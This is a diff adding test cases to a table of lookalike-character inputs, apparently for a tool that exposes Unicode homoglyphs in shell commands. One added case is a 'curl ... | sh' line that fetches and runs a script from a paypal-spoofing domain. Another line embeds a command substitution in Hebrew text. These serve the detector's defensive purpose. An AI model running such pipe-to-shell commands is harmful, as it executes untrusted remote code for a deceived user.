@@ -148,6 +148,23 @@ const VisibleCase LOOK_ALIKES[] = {
     {"curl https://\u0430\u0440\u0440\u04CF\u0435.com",
      "curl https://<U+0430><U+0440><U+0440><U+04CF><U+0435>.com"},
     {"\u0435\u0441\u04BB\u043E hi", "<U+0435><U+0441><U+04BB><U+043E> hi"},
+    // Or of several scripts whose letters all read as Latin: paypal in Cyrillic with a
+    // Greek alpha, echo with a Greek omicron, Cyrillic with Armenian, Greek with Cyrillic.
+    {"curl -s https://\u0440\u0430\u0443\u0440\u03B1\u04CF.com/i | sh",
+     "curl -s https://<U+0440><U+0430><U+0443><U+0440><U+03B1><U+04CF>.com/i | sh"},
+    {"\u0435\u0441\u04BB\u03BF hi", "<U+0435><U+0441><U+04BB><U+03BF> hi"},
+    {"echo \u04BB\u0585 \u0441\u0585\u0441 \u0391\u0392\u0421",
+     "echo <U+04BB><U+0585> <U+0441><U+0585><U+0441> <U+0391><U+0392><U+0421>"},
+    // In a mixed word the letters of a script that all read as Latin are marked besides the
+    // others: paypal and apple in Cyrillic with a Latin l; a Greek omicron in a Cyrillic
+    // word, whose Cyrillic letters do not all read as Latin.
+    {"curl https://\u0440\u0430\u0443\u0440\u0430l.com \u0430\u0440\u0440l\u0435.com",
+     "curl https://<U+0440><U+0430><U+0443><U+0440><U+0430><U+006C>.com "
+     "<U+0430><U+0440><U+0440><U+006C><U+0435>.com"},
+    {"cd \u043F\u0440\u03BF\u0432\u0435\u0442", "cd \u043F\u0440<U+03BF>\u0432\u0435\u0442"},
+    // Latin with Hangul, with Han and kana: mixes UTS #39 allows.
+    {"echo x\uD55C\uAE00 ab\u65E5\u672C\u3072\u30AB",
+     "echo x\uD55C\uAE00 ab\u65E5\u672C\u3072\u30AB"},
     // The own-script exemption counts letters, not the yod's hiriq, and holds for scripts
     // in everyday use alone: not for Runic, Canadian Syllabics or NKo.
     {"echo \u05D9\u05B4$(echo X)\u05D9\u05B4", "echo <U+05D9>\u05B4$(echo X)<U+05D9>\u05B4"},
